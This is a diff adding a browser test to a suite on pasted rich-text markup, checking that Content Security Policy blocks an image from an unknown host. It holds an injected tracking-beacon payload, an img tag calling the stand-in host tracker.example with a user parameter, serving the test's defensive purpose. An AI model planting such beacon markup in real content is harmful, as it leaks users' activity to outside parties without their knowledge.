@@ -119,4 +119,42 @@ describe('pasted markup in rich text', () => {
     expect(await rich.locator('input').count()).toBe(0);
     expect(session.pageErrors).toEqual([]);
   });
+
+  it('cannot make the device call another site: a picture from an unknown host is never fetched', async () => {
+    const { page, context } = session;
+    const fetched: string[] = [];
+    await context.route('https://tracker.example/**', (route) => {
+      fetched.push(route.request().url());
+      return route.fulfill({ contentType: 'image/png', body: Buffer.alloc(0) });
+    });
+    await page.addInitScript(() => {
+      document.addEventListener('securitypolicyviolation', (e) =>
+        console.error(`Content Security Policy refused ${e.violatedDirective} ${e.blockedURI}`),
+      );
+    });
+    const refused: string[] = [];
+    page.on('console', (m) => {
+      if (/Content Security Policy refused/.test(m.text())) refused.push(m.text());
+    });
+    await openHomeAs(page, DEMO.rep);
+    const rows = page.locator('[data-test="library-rows"] .home-row');
+    await rows.first().waitFor();
+    const ids = await rows.evaluateAll((all) => all.map((r) => r.getAttribute('data-id') ?? ''));
+    const id = ids.find((candidate) => sameId(candidate, LIBRARY.pastedMarkup))!;
+    expect(
+      await writeRichText(
+        page,
+        id,
+        '<p>Beacon</p><img src="https://tracker.example/beacon.png?user=rep" alt="">',
+      ),
+    ).toBe(204);
+    await page.reload();
+    const rich = page.locator(`[data-test="library-rows"] .home-row[data-id="${id}"] .content-row__rich`);
+    await expect.poll(() => rich.innerText()).toContain('Beacon');
+    await expect
+      .poll(() => refused)
+      .toEqual(['Content Security Policy refused img-src https://tracker.example/beacon.png?user=rep']);
+    expect(fetched).toEqual([]);
+    expect(session.pageErrors).toEqual([]);
+  });
 });
